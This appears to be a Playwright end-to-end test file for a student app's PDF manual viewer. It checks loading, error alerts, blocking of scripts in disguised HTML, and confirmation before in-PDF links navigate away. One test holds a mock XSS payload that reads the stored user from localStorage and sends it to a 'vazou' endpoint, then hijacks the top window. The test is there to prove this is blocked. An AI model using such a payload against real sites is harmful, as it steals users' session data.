import { API_URL, expect, openPdf, Page, test, apiAddress, pressAlertButton, resetFixtures, signIn } from './helpers';

const MANUAL = '/files/manual-do-aluno.pdf';
const LOAD_ERROR = 'Ocorreu um erro ao carregar o arquivo, tente novamente!';

/** Signs in on the app at `origin` (the page's own by default) and opens the manual from the profile. */
async function openManual(page: Page, origin = '/') {
  await page.goto(origin);
  await page.evaluate(() => window.localStorage.clear());
  await page.goto(origin);
  await signIn(page, 'aluno');
  await page.getByTestId('topo-perfil').click({ timeout: 20_000 });
  await expect(page.getByText(/^Matrícula\/Usuário - /)).toBeVisible();
  await page.getByRole('button', { name: 'Manual do Aluno' }).click();
}

/** A one-page PDF whose whole page is a link to `uri`. */
function pdfWithLink(uri: string): Buffer {
  const stream = 'BT /F1 24 Tf 20 150 Td (Regulamento) Tj ET';
  const objects = [
    '<< /Type /Catalog /Pages 2 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 300 300] /Contents 4 0 R /Annots [5 0 R] /Resources << /Font << /F1 6 0 R >> >> >>',
    `<< /Length ${stream.length} >>\nstream\n${stream}\nendstream`,
    `<< /Type /Annot /Subtype /Link /Rect [0 0 300 300] /Border [0 0 0] /A << /S /URI /URI (${uri}) >> >>`,
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>',
  ];
  let text = '%PDF-1.4\n';
  const offsets = objects.map((object, i) => {
    const at = text.length;
    text += `${i + 1} 0 obj\n${object}\nendobj\n`;
    return at;
  });
  const xref = text.length;
  text += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  text += offsets.map((at) => `${String(at).padStart(10, '0')} 00000 n \n`).join('');
  text += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return Buffer.from(text, 'latin1');
}

test.beforeEach(async ({ page }) => {
  await resetFixtures(page);
});

test('a student opens the manual from the profile and sees the PDF under its title', async ({ page }) => {
  // The server's relative address, resolved against the API base (another origin than the page's).
  const frame = await openPdf(page, MANUAL, () => openManual(page));
  const header = page.getByTestId('header-go-back');
  await expect(header.getByText('Manual do Aluno', { exact: true })).toBeVisible();
  await expect(frame).toBeVisible();
  await expect(frame).toHaveAttribute('title', 'Manual do Aluno');
  await expect(page.getByTestId('pdf-download')).toBeVisible();
  await expect(page.getByText(LOAD_ERROR)).toHaveCount(0);

  // The header's back button leads back to the profile.
  await header.getByRole('button', { name: 'Voltar' }).click();
  await expect(page.getByText(/^Matrícula\/Usuário - /)).toBeVisible();
});

test('a document the server cannot give shows the load-error alert and keeps the screen', async ({ page }) => {
  // The browser can read the API's error status only where CORS allows it, as the fixture server does.
  await page.route(apiAddress(MANUAL), (route) =>
    route.fulfill({ status: 404, body: 'não encontrado', headers: { 'Access-Control-Allow-Origin': '*' } }),
  );
  await openManual(page);

  await expect(page.getByTestId('app-alert').getByText('Atenção')).toBeVisible();
  await expect(page.getByText(LOAD_ERROR)).toBeVisible();
  await pressAlertButton(page, 'OK');
  await expect(page.getByText(LOAD_ERROR)).toHaveCount(0);
  await expect(page.getByTestId('header-go-back').getByText('Manual do Aluno', { exact: true })).toBeVisible();
  await expect(page.getByTestId('pdf-download')).toBeVisible();
});

for (const [where, origin] of [
  ['the page and the API on two origins', '/'],
  ['the page and the API on one origin', API_URL],
] as const) {
  test(`a "PDF" that is an HTML page with a script runs nothing in the app, with ${where}`, async ({ page }) => {
    // What the page would do with the app's origin: mark the app, read the stored user, post, leave.
    const script = `
      try { parent.invadido = true; top.invadido = true; } catch (e) {}
      try { top.postMessage('invadido', '*'); } catch (e) {}
      try { new Image().src = '${API_URL}vazou?u=' + encodeURIComponent(localStorage.getItem('@ravelo:usuario')); } catch (e) {}
      try { top.location.href = '${API_URL}files/vazou.html'; } catch (e) {}`;
    await page.route(apiAddress(MANUAL), (route) =>
      route.fulfill({
        status: 200,
        contentType: 'text/html; charset=utf-8',
        headers: { 'Access-Control-Allow-Origin': '*' },
        body: `<!doctype html><html><body><script>${script}</script><a href="/files/vazou.html" target="_top">Continuar</a></body></html>`,
      }),
    );
    const leaked: string[] = [];
    page.on('request', (request) => {
      if (request.url().includes('vazou')) leaked.push(request.url());
    });
    await page.addInitScript(() => {
      const seen: string[] = [];
      (window as unknown as { mensagens: string[] }).mensagens = seen;
      window.addEventListener('message', (event) => seen.push(String(event.data)));
    });

    await openManual(page, origin);
    await expect(page.getByText(LOAD_ERROR)).toBeVisible();
    await pressAlertButton(page, 'OK');

    expect(new URL(page.url()).origin).toBe(new URL(origin, page.url()).origin);
    await expect(page.getByTestId('header-go-back').getByText('Manual do Aluno', { exact: true })).toBeVisible();
    const app = await page.evaluate(() => ({
      invadido: (window as unknown as { invadido?: unknown }).invadido ?? null,
      mensagens: (window as unknown as { mensagens: string[] }).mensagens,
      quadros: document.querySelectorAll('iframe').length,
    }));
    expect(app).toEqual({ invadido: null, mensagens: [], quadros: 0 });
    expect(leaked).toEqual([]);
  });
}

test('a link inside a PDF does not take the app away unless the person agrees', async ({ page }) => {
  await page.route(apiAddress(MANUAL), (route) =>
    route.fulfill({
      status: 200,
      contentType: 'application/pdf',
      headers: { 'Access-Control-Allow-Origin': '*' },
      body: pdfWithLink('https://regulamento.example.invalid/'),
    }),
  );
  const asked: string[] = [];
  page.on('dialog', (dialog) => {
    asked.push(dialog.type());
    void dialog.dismiss();
  });
  const frame = await openPdf(page, MANUAL, () => openManual(page));
  const address = page.url();
  await expect(frame).toBeVisible();
  // The browser's viewer draws the page a moment after the frame.
  await expect.poll(() => page.frames().some((f) => f.url().startsWith('chrome-extension:'))).toBe(true);
  const box = (await frame.boundingBox())!;
  await expect
    .poll(
      async () => {
        await page.mouse.click(box.x + box.width / 2, box.y + 80);
        return asked.length;
      },
      { timeout: 15_000 },
    )
    .toBeGreaterThan(0);
  expect(asked[0]).toBe('beforeunload');
  expect(page.url()).toBe(address);
  await expect(page.getByTestId('header-go-back').getByText('Manual do Aluno', { exact: true })).toBeVisible();
});
